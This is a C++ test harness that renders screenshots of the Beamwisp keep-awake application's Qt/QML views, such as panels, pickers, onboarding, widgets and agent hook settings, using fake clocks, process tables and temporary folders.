                UpdateWindowModel::available(QStringLiteral("Beamwisp"), QStringLiteral("2.1"), QStringLiteral("0.1.0"),
                                             QStringLiteral("Quieter fans while an agent works.\nThe countdown keeps "
                                                            "its width.")),
                [] {}, [] {});
            if (downloaded) model->setDownloaded(QStringLiteral("/home/tester/Downloads/beamwisp_2.1_amd64.deb"));
            return made("UpdateWindow.qml", model);
        };
    };
    snapshot.renderBoth(updateWindow(false), QSize(440, 220), QStringLiteral("update-window"), into,
                        QStringLiteral("Software Update"));
    snapshot.renderBoth(updateWindow(true), QSize(440, 240), QStringLiteral("update-window-downloaded"), into,
                        QStringLiteral("Software Update"));

    // The panel's duration editors and small parts: the disclosure rows closed and open with the
    // end-time picker, the custom field reading "90" and refusing "abc", a notice, the update row
    // and the footer, at the panel's own width.
    const auto panelPartsSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The end-time editor is built on the current user context, which the scoped `user`
        // declared earlier provides. Its suggested time is thus the same on each run and doesn't
        // follow the machine's clock or zone.
        auto* until = new beamwisp::UntilEditorModel(beamwisp::UserContext::current(), [](beamwisp::Date) {});
        auto* readable = new beamwisp::CustomEditorModel([](long long) {});
        // The text is set as though it had been typed, so the editor judges it itself: "90" is
        // read as a duration and "abc" is refused. Two models are needed because both results are
        // shown in the same sheet.
        readable->setText(QStringLiteral("90"));
        auto* unreadable = new beamwisp::CustomEditorModel([](long long) {});
        unreadable->setText(QStringLiteral("abc"));
        auto* update = new UpdateAvailableModel(checking.updater, [] {});
        QQuickItem* view = views.sheet(R"(
            import QtQuick
            import QtQuick.Layouts
            import Vorlanex
            import Beamwisp
            Rectangle {
                id: sheet
                required property var until
                required property var readable
                required property var unreadable
                required property var update
                color: ThemeScope.colors.background
                ColumnLayout {
                    x: 12; y: 12; width: 280; spacing: 8
                    DisclosureHeader { Layout.fillWidth: true; title: "Change Duration\u2026"; symbol: "clock" }
                    DisclosureRow {
                        Layout.fillWidth: true; title: "Until a Time\u2026"; symbol: "clock"; isOpen: true
                        content: Component { UntilEditor { model: sheet.until } }
                    }
                    DisclosureRow {
                        Layout.fillWidth: true; title: "Custom\u2026"; symbol: "clock"; isOpen: true
                        content: Component { CustomEditor { model: sheet.readable } }
                    }
                    CustomEditor { Layout.fillWidth: true; Layout.leftMargin: 32; model: sheet.unreadable }
                    NoticeRow {
                        Layout.fillWidth: true; symbol: "exclamationmark.triangle"; tint: "#ff3b30"
                        title: "The system refused to keep awake"; detail: "Beamwisp tries again on the next change."
                    }
                    PanelUpdateRow { Layout.fillWidth: true; model: sheet.update }
                    BeamHairline { Layout.fillWidth: true }
                    PanelFooter { Layout.fillWidth: true }
                }
            }
        )",
                                       {{"until", QVariant::fromValue(until)},
                                        {"readable", QVariant::fromValue(readable)},
                                        {"unreadable", QVariant::fromValue(unreadable)},
                                        {"update", QVariant::fromValue(update)}});
        // The four models have different classes, so the list names their common base to make one
        // loop possible. The sheet owns them from here on.
        for (QObject* model : std::initializer_list<QObject*>{until, readable, unreadable, update})
            model->setParent(view);
        return view;
    };
    snapshot.renderBoth(panelPartsSheet, QSize(304, 600), QStringLiteral("panel-duration-editors"), into,
                        QStringLiteral("Beamwisp"));

    // The panel's session and duration sections: a timed session's row with "Change Duration…"
    // open on its grid (1h selected), the display switch; an untimed session's row with "Stop In";
    // the grid with its label and no session; a battery pause and a skipped pause's note.
    PanelModels timed(user.context());
    // Four panels in four states, each with its own clock, defaults and model, so starting a
    // session in one leaves the others alone. They are declared at this level because the sheet of
    // sections and the whole-panel pictures below both draw them.
    timed.model.start(beamwisp::AwakeDuration::minutes(60));
    timed.settle();
    // This switch belongs to the model and stays as it is set. It is closed again for the
    // whole-panel pictures and reopened for the sheet of sections, so moving one of those renders
    // means moving its switch too.
    timed.durations.setSnapshotOpen(true);
    PanelModels untimed(user.context());
    untimed.model.start(beamwisp::AwakeDuration::indefinitely());
    untimed.settle();
    PanelModels idle(user.context());
    PanelModels paused(user.context());
    // The session starts at a charge of 50, and the pause comes from the drop to 12 that is
    // reported afterwards. Starting at 12 would test another case: a session begun while the
    // battery is already low. settle then lets the model act on the drop.
    paused.power.reading = beamwisp::PowerReading{true, true, 50};
    paused.model.start(beamwisp::AwakeDuration::indefinitely());
    paused.power.change(beamwisp::PowerReading{true, true, 12});
    paused.settle();
    const auto panelSectionsSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The two columns use all four panels, so the sheet is given four maps, one for each, and
        // reads them as sheet.timed, sheet.idle and so on. The text of the last note is written
        // out here and does not come from a model.
        return views.sheet(R"(
            import QtQuick
            import QtQuick.Layouts
            import Vorlanex
            import Beamwisp
            Rectangle {
                id: sheet
                required property var timed
                required property var untimed
                required property var idle
                required property var paused
                color: ThemeScope.colors.background
                RowLayout {
                    x: 12; y: 12; spacing: 24
                    ColumnLayout {
                        Layout.preferredWidth: 280; Layout.alignment: Qt.AlignTop; spacing: 12
                        SessionRow { Layout.fillWidth: true; model: sheet.timed.sessionRow }
                        ChangeDurationSection { Layout.fillWidth: true; model: sheet.timed.durations }
                        BeamGroupWell {
                            Layout.fillWidth: true; implicitHeight: displayRow.implicitHeight + 12
                            DisplayRow { id: displayRow; y: 6; width: parent.width; model: sheet.timed.display }
                        }
                        SessionRow { Layout.fillWidth: true; model: sheet.untimed.sessionRow }
                    }
                    ColumnLayout {
                        Layout.preferredWidth: 280; Layout.alignment: Qt.AlignTop; spacing: 12
                        DurationSection { Layout.fillWidth: true; model: sheet.idle.durations }
                        PausedNotice {
                            Layout.fillWidth: true
                            explanation: sheet.paused.safety.explanation; symbol: sheet.paused.safety.symbol
                        }
                        OverrideNote { Layout.fillWidth: true; text: "Safety pause skipped until 7:30\u202FAM" }
                    }
                }
            }
        )",
                           {{"timed", QVariant::fromValue(sectionModels(timed))},
                            {"untimed", QVariant::fromValue(sectionModels(untimed))},
                            {"idle", QVariant::fromValue(sectionModels(idle))},
                            {"paused", QVariant::fromValue(sectionModels(paused))}});
    };
    // The whole panel: idle with the grid, during a timed session, and with a session and a rule
    // (the held-by list with "Stop Everything", the rule's label long enough to wrap) and the More
    // section open; a safety pause.
    const auto panelView = [&](PanelModels& models) {
        // The parameter is a reference, so the returned function refers to the caller's
        // PanelModels and not to a copy; it has to live until the picture is drawn. The map is
        // built inside the function, so what the view shows is the state at drawing time,
        // including any switch changed since panelView was called.
        return [&](const AppearanceEnvironment&) -> QQuickItem* {
            return views.make(QStringLiteral("Beamwisp/PanelView.qml"), sectionModels(models));
        };
    };
    // Closed for the whole-panel picture of a running session, which is drawn at a height that
    // doesn't allow for the open grid.
    timed.durations.setSnapshotOpen(false);
    PanelModels held(user.context());
    held.model.start(beamwisp::AwakeDuration::minutes(60));
    // The rule is put straight into the controller, with no rule engine involved. The model isn't
    // told of it that way, so it needs the refresh that follows, and settle after that, before the
    // held-by list shows both the session and the rule.
    held.model.controller().setHolder(beamwisp::Holder{"rule:wifi", beamwisp::HolderKind::rule,
                                                       "office wi-fi on the second floor, 5 GHz", held.clock.now(),
                                                       std::nullopt, false, std::nullopt},
                                      held.clock.now());
    held.model.refresh();
    held.settle();
    held.content.setMoreOpen(true);
    // Six command-line leases besides a session and a rule, on a picture shorter than the panel:
    // the header and the footer stay, the content between them scrolls.
    PanelModels many(user.context());
    // Together with the session and the rule this makes eight reasons to stay awake: 1 + 6 + 1.
    // The loop counts from 1 so that ids, labels and end times all differ: lease 2 is "lease:2"
    // and ends 3600 * 2 = 7200 seconds after the standing clock's time, lease 6 after six hours.
    many.model.start(beamwisp::AwakeDuration::minutes(60));
    for (int lease = 1; lease <= 6; ++lease)
        many.model.controller().setHolder(
            beamwisp::Holder{"lease:" + std::to_string(lease), beamwisp::HolderKind::lease,
                             "beamwisp lease " + std::to_string(lease), many.clock.now(),
                             many.clock.now().adding(3600.0 * lease), false, std::nullopt},
            many.clock.now());
    many.model.controller().setHolder(beamwisp::Holder{"rule:wifi", beamwisp::HolderKind::rule, "office wi-fi",
                                                       many.clock.now(), std::nullopt, false, std::nullopt},
                                      many.clock.now());
    // One refresh after all the holders are in is enough; the model then reads the controller's
    // complete list.
    many.model.refresh();
    many.settle();
    many.content.setMoreOpen(true);
    // These pictures come before the disclosure is opened again below. The heights follow what
    // each panel holds, except for this first one, which is kept short on purpose so that its
    // content has to scroll.
    renderSettled(panelView(many), QSize(304, 480), QStringLiteral("panel-view-scrolling"), QStringLiteral("Beamwisp"));
    renderSettled(panelView(idle), QSize(304, 400), QStringLiteral("panel-view-idle"), QStringLiteral("Beamwisp"));
    renderSettled(panelView(timed), QSize(304, 380), QStringLiteral("panel-view-session"), QStringLiteral("Beamwisp"));
    renderSettled(panelView(held), QSize(304, 560), QStringLiteral("panel-view-held"), QStringLiteral("Beamwisp"));
    renderSettled(panelView(paused), QSize(304, 440), QStringLiteral("panel-view-paused"), QStringLiteral("Beamwisp"));
    // Opened again for the sheet of sections, which shows the grid under the timed session's row.
    // It has to come after the picture of the whole panel with `timed`.
    timed.durations.setSnapshotOpen(true);

    // Drawn once the opened disclosure has faded in.
    renderSettled(panelSectionsSheet, QSize(620, 340), QStringLiteral("panel-sections"), QStringLiteral("Beamwisp"));
    // The process picker's window: a few of the user's processes, one selected.
    beamwisp::test::FakeProcTree processes;
    // The picker reads these from a folder laid out like /proc, so the picture doesn't depend on
    // what runs on the machine. The second value of each entry is the 1000 that the picker is also
    // given below; the two have to change together.
    processes.put({2101, 1000, "/usr/bin/make", {"make", "-j4", "all"}});
    processes.put({2140, 1000, "/usr/lib/gcc/x86_64-linux-gnu/12/cc1plus", {"cc1plus", "-quiet", "src/main.cpp"}});
    processes.put({1877, 1000, "/usr/bin/rsync", {"rsync", "-a", "photos/", "backup:/srv/photos/"}});
    processes.put({1502, 1000, "/usr/bin/vim", {"vim", "notes.txt"}});
    // Declared outside the function, because each picker is given a reference to the loop and
    // lives on with its view after the function has returned.
    beamwisp::PollLoop pickerLoop;
    const auto pickerSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The clock is a function that gives one fixed date, so the times shown don't change
        // between runs. The remaining callbacks are empty or answer with nothing, since the
        // picture needs the list and no action from it.
        auto* picker = new beamwisp::ProcessPickerViewModel(beamwisp::ProcessPickerModel::Surroundings{
            pickerLoop, beamwisp::ProcessTable(processes.root(), 100), [] { return beamwisp::Date{700'000'000}; },
            [](std::int32_t) { return false; }, [] { return nullptr; }, [] {}, [] {}, [] {}, 1000, 1});
        // The model is taken through appearing and disappearing before its view exists, and the
        // selection is made after that. 1877 is the pid of the rsync entry above, so that row is
        // drawn selected.
        picker->shown();
        picker->removed();
        picker->setSelection(1877);
        QQuickItem* view =
            views.make(QStringLiteral("Beamwisp/ProcessPickerView.qml"), {{"model", QVariant::fromValue(picker)}});
        picker->setParent(view);
        return view;
    };
    snapshot.renderBoth(pickerSheet, QSize(560, 420), QStringLiteral("process-picker"), into,
                        QStringLiteral("Keep Awake While a Process Runs"));

    // The app chooser: the installed applications with their icons from the icon cache (one
    // without an icon shows the placeholder), a long name on two lines, the second row selected;
    // and filtered by what was typed.
    {
        // The cache gets two functions: one finds the file for an application's id, the other
        // turns a file into an image. "firefox-esr" leads to firefox-esr.desktop in the
        // applications folder, but that file isn't opened, because the second function returns the
        // program's own icon whatever the path. The id that yields no path is the one drawn with
        // the placeholder.
        beamwisp::AppIconCache appIcons({[](const std::string& id) -> std::optional<std::filesystem::path> {
                                             if (id == "org.example.NoIcon") return std::nullopt;
                                             return std::filesystem::path("/usr/share/applications") /
                                                    (id + ".desktop");
                                         },
                                         [](const std::filesystem::path&) { return beamwisp::AppIcon::image(32); }});
        const std::vector<beamwisp::RunningApps::App> installed{
            {"org.gnome.Nautilus", "Files"},
            {"firefox-esr", "Firefox ESR"},
            {"libreoffice-impress", "LibreOffice Impress, the presentation program of the office suite"},
            {"org.example.NoIcon", "No Icon"},
            {"org.gnome.Terminal", "Terminal"},
            {"thunderbird", "Thunderbird Mail"}};
        // Asks for each icon ahead of time and ignores the answers; what counts is that the cache
        // has them afterwards. The drain below waits for that work. Without the two, the first
        // picture might show placeholders where a later one shows icons.
        for (const auto& app : installed) appIcons.icon(app.bundleID, [](std::optional<QImage>) {});
        appIcons.drain();
        // The views find the cache through this shared pointer. The cache is local to this block,
        // so the pointer is cleared before the block ends, and both pictures have to be drawn in
        // between.
        beamwisp::AppIconCache::setShared(&appIcons);
        const auto appPicker = [&](QString typed) {
            // `typed` is copied into the returned function, since the parameter doesn't outlast
            // this call.
            return [&, typed](const AppearanceEnvironment&) -> QQuickItem* {
                auto* picker = new beamwisp::AppPickerModel(
                    installed, [](const beamwisp::RunningApps::App&) {}, [] {});
                // The query goes first because it decides which rows there are; the selection is
                // then moved one down from the first row of that filtered list.
                picker->setQuery(typed);
                picker->move(1);
                QQuickItem* view =
                    views.make(QStringLiteral("Beamwisp/AppPickerView.qml"), {{"model", QVariant::fromValue(picker)}});
                if (view) picker->setParent(view);
                return view;
            };
        };
        snapshot.renderBoth(appPicker(QString()), QSize(360, 420), QStringLiteral("app-chooser"), into,
                            QStringLiteral("Choose an Application"));
        snapshot.renderBoth(appPicker(QStringLiteral("fi")), QSize(360, 420), QStringLiteral("app-chooser-filtered"),
                            into, QStringLiteral("Choose an Application"));
        // Cleared while appIcons still exists, so that no later view can reach a destroyed cache.
        beamwisp::AppIconCache::setShared(nullptr);
    }

    // The heads-up display, always dark whatever the desktop: with a symbol and a detail, and
    // with the wisp in place of a symbol; on a pale and a dark backdrop.
    const auto hudSheet = [&](const AppearanceEnvironment& drawnIn) -> QQuickItem* {
        // A second appearance based on the one being drawn but forced to dark. It applies to the
        // column with the displays and not to the sheet itself, whose colour still follows the
        // drawn appearance. That is how the light picture gets dark displays on a pale backdrop.
        auto* dark = new AppearanceEnvironment(drawnIn, true);
        QQuickItem* view = views.sheet(R"(
            import QtQuick
            import Vorlanex
            import Beamwisp
            Rectangle {
                id: sheet
                required property var dark
                color: ThemeScope.dark ? "#1b1b1a" : "#e9e9e6"
                Column {
                    x: 32; y: 24; spacing: 28
                    ThemeScope.environment: sheet.dark
                    HUDView { symbol: "eye"; title: "Keeping Awake"; detail: "While make runs" }
                    HUDView { symbol: ""; title: "Awake"; detail: "Until 9:30\u202FAM" }
                    HUDView { symbol: "moon.zzz"; title: "Sleep Allowed"; detail: "" }
                    HUDView { symbol: "computermouse"; title: "Right-Click for Durations"; detail: "Middle-click opens the panel." }
                }
            }
        )",
                                       {{"dark", QVariant::fromValue(dark)}});
        if (view) dark->setParent(view);
        return view;
    };
    renderSettled(hudSheet, QSize(420, 380), QStringLiteral("hud"), QStringLiteral("Heads-Up Display"));

    // The program's own surfaces and buttons: a glass surface, group wells (one hoverable), the
    // hairline, a row of preset segments (one selected, one disabled), chips and rows; then the
    // same under increased contrast, and the glass surface under reduce transparency.
    const auto styleSheet = [&](const AppearanceEnvironment& drawnIn) -> QQuickItem* {
        // The samples are written once as a Component and loaded twice, so the ordinary column and
        // the one under increased contrast can't drift apart. Setting the environment on the
        // second Loader covers everything it loads. The picture is wide enough for both columns
        // and the single surface: 24 + 3 * 300 + 2 * 32 = 988, and a margin on the right.
        return withSolidAndContrast(R"(
            import QtQuick
            import Vorlanex
            import Beamwisp
            Rectangle {
                id: sheet
                required property var solid
                required property var contrast
                color: ThemeScope.dark ? "#1b1b1a" : "#e9e9e6"
                Component {
                    id: samples
                    Column {
                        spacing: 10
                        width: 300
                        BeamGlassSurface {
                            cornerRadius: 20; width: 300; height: 56
                            VorlanexText { x: 16; y: 18; text: "Glass surface" }
                        }
                        BeamGroupWell {
                            width: 300; height: 64; hoverable: true
                            Column {
                                x: 8; y: 4; width: 284
                                RowButton { width: 284; contentItem: VorlanexText { text: "Row"; verticalAlignment: Text.AlignVCenter } }
                                BeamHairline { width: 284 }
                                RowButton { width: 284; enabled: false; contentItem: VorlanexText { text: "Disabled row"; verticalAlignment: Text.AlignVCenter } }
                            }
                        }
                        Row {
                            spacing: 4; width: 300
                            PresetSegmentButton { width: 72; text: "15m" }
                            PresetSegmentButton { width: 72; text: "1h"; selected: true }
                            PresetSegmentButton { width: 72; text: "2h" }
                            PresetSegmentButton { width: 72; text: "4h"; enabled: false }
                        }
                        Row {
                            spacing: 6
                            ChipButton { text: "30m"; compact: true; selected: true }
                            ChipButton { text: "Stop"; compact: true }
                            ChipButton { text: "Extend"; compact: true; available: false }
                        }
                        ChipButton { width: 300; text: "Indefinitely" }
                    }
                }
                Row {
                    x: 24; y: 24; spacing: 32
                    Loader { sourceComponent: samples }
                    Loader { sourceComponent: samples; ThemeScope.environment: sheet.contrast }
                    Item {
                        width: 300; height: 56; ThemeScope.environment: sheet.solid
                        BeamGlassSurface {
                            cornerRadius: 20; width: 300; height: 56
                            VorlanexText { x: 16; y: 18; text: "Solid glass surface" }
                        }
                    }
                }
            }
        )",
                                    drawnIn);
    };
    renderSettled(styleSheet, QSize(1020, 330), QStringLiteral("beam-style"), QStringLiteral("Style"));

    // The standard onboarding on each of its pages; the permissions page with one row to grant,
    // one granted and one asked on first use, and a tip.
    const auto onboarding = [&](int page) {
        // `page` is copied into the function because that runs later. The model is made anew for
        // each picture, so no page inherits what an earlier one did.
        return [&, page](const AppearanceEnvironment&) -> QQuickItem* {
            using State = VorlanexOnboardingPermissionState;
            // The three rows cover the three states. The first carries a button title and an
            // action, because it is the one that can still be granted; the granted one and the one
            // asked on first use have neither, and so no button.
            auto* model = new VorlanexOnboardingModel(
                page, std::vector<VorlanexOnboardingPermission>{
                          {"notifications", "Notifications", "To tell you when a session ends or an agent needs you.",
                           "info.circle", State::notYet, "Allow", [](VorlanexOnboardingModel&) {}},
                          {"startup",
                           "Start at login",
                           "So Beamwisp is in your tray after you log in.",
                           "power",
                           State::granted,
                           std::nullopt,
                           {}},
                          {"calendar",
                           "Calendars",
                           "To keep awake during meetings.",
                           "calendar.badge.clock",
                           State::askedOnFirstUse,
                           std::nullopt,
                           {}}});
            // The texts are passed as a value next to the model: the page shell belongs to the UI
            // library and knows nothing of this application, which supplies its name, highlights
            // and tip from here.
            VorlanexOnboardingContent content;
            content.appName = QStringLiteral("Beamwisp");
            content.tagline = QStringLiteral("Keeps your computer awake, for as long as you need.");
            content.highlights = {{"hand.tap", "One click in the tray keeps your computer awake."},
                                  {"clock", "Timers, schedules and rules end sessions for you."},
                                  {"sparkles", "Coding agents keep it awake while they work."}};
            content.permissionsIntro = QStringLiteral("Beamwisp works without any of these; each one adds a little.");
            content.tip = QStringLiteral("You can change these later in your desktop's settings.");
            QQuickItem* view =
                views.make(QStringLiteral("VorlanexOnboardingView.qml"),
                           {{"model", QVariant::fromValue(model)}, {"content", QVariant::fromValue(content)}});
            if (view) model->setParent(view);
            return view;
        };
    };
    // Set on the application rather than handed to the view, so it has to come before the first
    // onboarding picture. A QPixmap needs a running GUI application, which main has made by now.
    QGuiApplication::setWindowIcon(QIcon(QPixmap::fromImage(beamwisp::AppIcon::image(192))));  // the welcome icon
    renderSettled(onboarding(0), QSize(640, 480), QStringLiteral("onboarding-welcome"), QStringLiteral("Welcome"));
    renderSettled(onboarding(1), QSize(640, 480), QStringLiteral("onboarding-permissions"), QStringLiteral("Welcome"));
    renderSettled(onboarding(2), QSize(640, 480), QStringLiteral("onboarding-final"), QStringLiteral("Welcome"));

    // What else keeps the computer awake, as the panel's More section shows it: seven owners, five
    // rows (an application with its icon, a display keeper, one that can't be placed) and the
    // line for the other two, then a scheduled shut-down and the lid. And the empty section.
    {
        // The explainer works on one queue and delivers on another, and both are driven by hand
        // here. They are declared before it, as are the sources, the icons and the loop, so they
        // are still there when it is destroyed.
        beamwisp::PollLoop loop;
        beamwisp::ManualMainQueue mainQueue;
        beamwisp::SerialQueue queue("screenshots.explainer");
        beamwisp::AppIconCache icons({[](const std::string&) { return std::nullopt; },
                                      [](const std::filesystem::path&) { return beamwisp::AppIcon::image(32); }});
        auto sources = std::make_shared<beamwisp::test::ListedAwakeSources>();
        const beamwisp::Date now = beamwisp::Date::fromUnix(1'718'366'400);  // 2024-06-14 12:00 UTC
        // The time is a copy of a fixed date, so the scheduled shut-down below stays the same
        // distance away however long the rendering takes.
        beamwisp::AwakeExplainer explainer({loop, mainQueue, [now] { return now; }, queue, sources, icons, 1});
        NoFiles files;
        // 5 is the number of owners listed before the rest are summed up in a line: the seven set
        // below give five rows and 7 - 5 = 2 for that line.
        beamwisp::ExplainerSectionModel section(explainer, 5, files);
        const auto sectionView = [&](const AppearanceEnvironment&) -> QQuickItem* {
            return views.make(QStringLiteral("Beamwisp/ExplainerSection.qml"),
                              {{"model", QVariant::fromValue(&section)}, {"width", 320}});
        };
        // Starts a reading and runs both queues until it has been delivered. Changes to the
        // sources show up in the section only after this, so it is called once for the empty
        // picture and again after the list has been filled.
        const auto read = [&] {
            explainer.refresh();
            beamwisp::test::settleTogether(queue, mainQueue);
        };
        read();
        snapshot.renderBoth(sectionView, QSize(320, 90), QStringLiteral("explainer-empty"), into,
                            QStringLiteral("Panel"));
        // Replaces the empty list used for the first picture. The entry without a path is the one
        // that can't be placed, as there is no file to tell what it belongs to. The order of the
        // entries need not be the order of the rows.
        sources->set(
            {
                {4242, "Beamwisp Player", std::filesystem::path("/usr/share/applications/org.example.Player.desktop"),
                 true, "Playing video"},
                {77, "deja-dup", std::filesystem::path("/usr/bin/deja-dup"), false, "Backing up"},
                {1201, "gnome-software", std::filesystem::path("/usr/bin/gnome-software"), false, "Updating"},
                {88, "secretd", std::nullopt},
                {1500, "firefox-esr", std::filesystem::path("/usr/lib/firefox-esr/firefox-esr"), false,
                 "audio-playing"},
                {1600, "rsync", std::filesystem::path("/usr/bin/rsync")},
                {1700, "make", std::filesystem::path("/usr/bin/make")},
            },
            true);
        // Half an hour after the fixed time: 1800 seconds. This and the laptop flag add the two
        // lines below the owners, and both have to be set before the next read to be part of it.
        sources->setScheduled({{{"eventtype", std::string("shutdown")}, {"time", now.adding(1800)}}});
        explainer.setIsLaptop(true);
        read();
        snapshot.renderBoth(sectionView, QSize(320, 300), QStringLiteral("explainer"), into, QStringLiteral("Panel"));
    }

    // The desktop widget in each state, standard contrast above and increased contrast below: the
    // application not running, idle, a timed session with its countdown, automatic holders and a
    // safety pause. The widget is dark whatever the desktop.
    const auto widgetSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The same moment serves as the start of the session and as the date of each entry, so the
        // countdown in the picture begins at its full length.
        const beamwisp::Date now = beamwisp::Date::fromUnix(1'718'366'400);
        beamwisp::WidgetSnapshot idle;
        idle.appRunning = true;
        // The states are made as copies of the idle one, so they all carry appRunning and set just
        // what makes them different. A field added to `idle` reaches timed, automatic and paused
        // as well.
        beamwisp::WidgetSnapshot timed = idle;
        timed.status = beamwisp::WidgetSnapshot::Status::awake;
        timed.manualActive = true;
        timed.manualStart = now;
        // 5025 seconds are 1 h 23 min 45 s, so hours, minutes and seconds each have a value of
        // their own in the countdown.
        timed.manualEnd = now.adding(5025);
        beamwisp::WidgetSnapshot automatic = idle;
        automatic.status = beamwisp::WidgetSnapshot::Status::automatic;
        automatic.primaryLabel = "Plugged in";
        automatic.moreHolders = 2;
        beamwisp::WidgetSnapshot paused = idle;
        paused.status = beamwisp::WidgetSnapshot::Status::paused;
        paused.pauseTitle = "Paused: low battery";
        QVariantList widgets;
        // Ten view models are made below, and one plain object owns them all. It is handed to the
        // sheet afterwards, which saves keeping a list just to set their parents.
        auto* owner = new QObject;
        // Contrast is the outer loop, so five models with standard contrast come first and five
        // with increased contrast follow. The grid fills row by row with five columns, and that
        // turns the two groups into its two rows; a sixth state would need `columns` changed as
        // well.
        for (const bool contrast : {false, true})
            for (const auto& state : {beamwisp::WidgetSnapshot::notRunning(), idle, timed, automatic, paused}) {
                auto* view = new beamwisp::KeepAwakeWidgetView({now, state}, owner);
                view->setIncreasedContrast(contrast);
                widgets.append(QVariant::fromValue(view));
            }
        QQuickItem* sheet = views.sheet(R"(
            import QtQuick
            import BeamwispWidget
            Rectangle {
                id: sheet
                required property var widgets
                color: "#5b6b7c"
                Grid {
                    x: 24; y: 24; columns: 5; spacing: 24
                    Repeater {
                        model: sheet.widgets
                        KeepAwakeWidget {
                            required property var modelData
                            view: modelData
                        }
                    }
                }
            }
        )",
                                        {{"widgets", widgets}});
        // From here on the models live as long as the sheet that shows them.
        owner->setParent(sheet);
        return sheet;
    };
    // The size leaves square cells of 170: across, 994 - 2 * 24 - 4 * 24 = 850, or five times 170;
    // down, 412 - 2 * 24 - 24 = 340, or twice 170.
    renderSettled(widgetSheet, QSize(994, 412), QStringLiteral("widget"), QStringLiteral("Beamwisp"));

    // The agent views: the hook connections with a connected agent, its result row and a failure
    // under another; the changes sheet of that change; the panel's agents block; the away recap.
    {
        // The hook installer changes real files, so it is given a temporary home and the user's
        // own settings are not touched. The first settings file is valid JSON and can be changed;
        // the second is cut off after its opening and can't be parsed, which brings about the
        // failure that the picture shows.
        beamwisp::test::TemporaryFolder home;
        std::filesystem::create_directories(home.path() / ".claude");
        std::filesystem::create_directories(home.path() / ".gemini");
        std::ofstream(home.path() / ".claude/settings.json") << "{\n  \"theme\": \"dark\"\n}\n";
        std::ofstream(home.path() / ".gemini/settings.json") << "{not json";
        beamwisp::ManualMainQueue mainQueue;
        beamwisp::test::ManualWallClock clock{beamwisp::Date::fromUnix(1'718'366'400)};
        NoFiles files;
        // The data folder lies under the same temporary home, and the time zone is fixed to UTC,
        // so the dates the installer writes don't depend on the machine.
        beamwisp::AgentHookConnections hooks(
            beamwisp::AgentHookConnections::installer(home.path(), home.path() / "data", "/usr/bin/beamwisp",
                                                      beamwisp::TimeZone::utc()),
            {clock, mainQueue, files});
        beamwisp::AgentHooksSectionModel section(hooks);
        // The connections do their file work on their own queue and report on the main one. Both
        // are run until nothing is left, so a result is in place before the next step.
        const auto settle = [&] { beamwisp::test::settleTogether(hooks.queue(), mainQueue); };
        hooks.refresh();
        settle();
        // Each connection is settled before the next is started, so the success and then the
        // failure are recorded in a known order. The change made here is also the one the changes
        // sheet shows further down.
        hooks.connect(beamwisp::AgentHookTarget::claude());
        settle();
        hooks.connect(beamwisp::AgentHookTarget::gemini());
        settle();
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AgentHooksSection.qml"),
                                  {{"model", QVariant::fromValue(&section)}, {"width", 560}});
            },
            QSize(560, 420), QStringLiteral("agent-hooks"), into, QStringLiteral("Settings"));
        // Opens the changes on the section model itself, so it comes after the picture of the
        // plain section. It stays open until closeChanges, which is called before the same model
        // is used again for the agents settings.
        section.showChanges();
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AgentHookChangesSheet.qml"),
                                  {{"model", QVariant::fromValue(&section)}, {"width", 592}, {"height", 440}});
            },
            QSize(592, 440), QStringLiteral("agent-hook-changes"), into, QStringLiteral("Settings"));

        // The block is drawn from plain maps rather than a model: QML reads the entries by name,
        // so a map with the same keys will do. A key that the view reads and that isn't given here
        // would come out undefined, so new properties of the view belong here too.
        const QVariantMap needsYou{{"id", "agent.10"},
                                   {"pid", 10},
                                   {"title", "Codex Needs You"},
                                   {"detail", "api-server \u00b7 Allow running rm -rf build?"},
                                   {"showHelp", "Brings the terminal running Codex to the front"}};
        const QVariantMap working{{"id", "agent.11"},
                                  {"working", true},
                                  {"liveLine", "Claude Code \u00b7 beamwisp \u00b7 working"},
                                  {"help", "/home/u/beamwisp"},
                                  {"status", "9:41\u202fPM"},
                                  {"accessibleValue", ""},
                                  {"canEnd", true}};
        const QVariantMap tracked{
            {"id", "agent.12"},        {"working", false},       {"liveLine", "Gemini CLI \u00b7 notes \u00b7 waiting"},
            {"help", "/home/u/notes"}, {"status", "Track Only"}, {"accessibleValue", ""},
            {"canEnd", false}};
        // The outer map stands for the model, with the one line that needs an answer kept apart
        // from the two ordinary ones. Of those, the first can be ended and the second, which is
        // tracked and no more, can't.
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AgentLinesSection.qml"),
                                  {{"model", QVariantMap{{"visible", true},
                                                         {"needsYou", QVariantList{needsYou}},
                                                         {"lines", QVariantList{working, tracked}}}},
                                   {"width", 320}});
            },
            QSize(320, 160), QStringLiteral("agent-lines"), into, QStringLiteral("Panel"));

        // The agents settings around them: agents on, two sessions, a shell command for one event.
        auto automation = beamwisp::UserDefaults::inMemory();
        automation->set(beamwisp::BeamwispDefaults::agentsEnabled, true);
        // Two kinds of action are stored so that both ways of showing them are in the picture.
        // They are written to the defaults before the section's model is made over those.
        beamwisp::EventHookSettings eventSettings;
        eventSettings.actions[beamwisp::EventHookTrigger::agentFinished] = {"shell", "notify-send \"Agent finished\""};
        // From imported settings: a shortcut, kept and shown with the note that it doesn't run.
        eventSettings.actions[beamwisp::EventHookTrigger::safetyPaused] = {"shortcut", "Ping My Phone"};
        eventSettings.write(*automation);
        // The hook section appears again inside the agents settings, this time without its changes
        // sheet.
        section.closeChanges();
        beamwisp::EventHooksSectionModel eventHooks(*automation, {});
        beamwisp::AgentActivityTracker tracker;
        // Two samples stand for two running agents, one with a folder and one without, so the list
        // is also shown with the folder unknown.
        tracker.update({beamwisp::AgentSample{4242, "claude", "/home/u/beamwisp", 0},
                        beamwisp::AgentSample{4243, "codex", std::nullopt, 0}},
                       clock.now());
        // A copy of the tracker's list: the activity is changed in the copy and the tracker keeps
        // its own. at(0) relies on the update above having produced at least one session, and
        // throws if it hasn't.
        auto sessions = tracker.list();
        sessions.at(0).activity = beamwisp::AgentActivity::working;
        beamwisp::AgentSettings watched;
        watched.enabled = true;
        watched.tracking = {{"codex", beamwisp::AgentTracking::trackOnly}};
